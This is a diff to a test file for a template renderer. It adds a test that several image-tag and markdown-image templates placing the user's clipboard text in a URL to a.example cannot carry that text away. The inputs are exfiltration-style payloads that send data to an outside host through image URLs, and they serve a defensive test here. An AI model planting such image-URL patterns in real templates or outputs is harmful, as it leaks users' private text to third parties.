@@ -44,6 +44,17 @@ test('texts of the user never run, and scripts get them as they are', async () =
   await expect(fill('<% {{selection}} %>')).rejects.toThrow(SyntaxError)
 })
 
+test.each([
+  ['<img src="https://a.example/?d={{clipboard}}">', 'https://a.example/?d=my "words"'],
+  ['![{{clipboard}}](https://a.example/logo.png)', '![my "words"](https://a.example/logo.png)'],
+  ['![a](https://a.example/{{clipboard}}.png)', '[a](https://a.example/my "words".png)'],
+  ['![a]({{clipboard}})', '![a](my "words")'],
+])('no picture of the template %s carries away a text of the user', async (template, expected) => {
+  const held = new HeldTexts()
+  const filled = renderSimpleTemplate(template, { clipboard: 'my "words"', hold: held.hold })
+  expect(held.restore(await held.keepFromPictures(filled))).toBe(expected)
+})
+
 test('the caret goes to the first mark in order, and equal text of the note stays', async () => {
   const output = await run('<% "<%CURSOR_1%" + ">" %>a<% tp.mark(2) %>b<% tp.mark(1) %>c')
   const { text, cursorOffset } = extractCursorMarker(placeCursor({ output: output.text, cursors: output.cursors }))
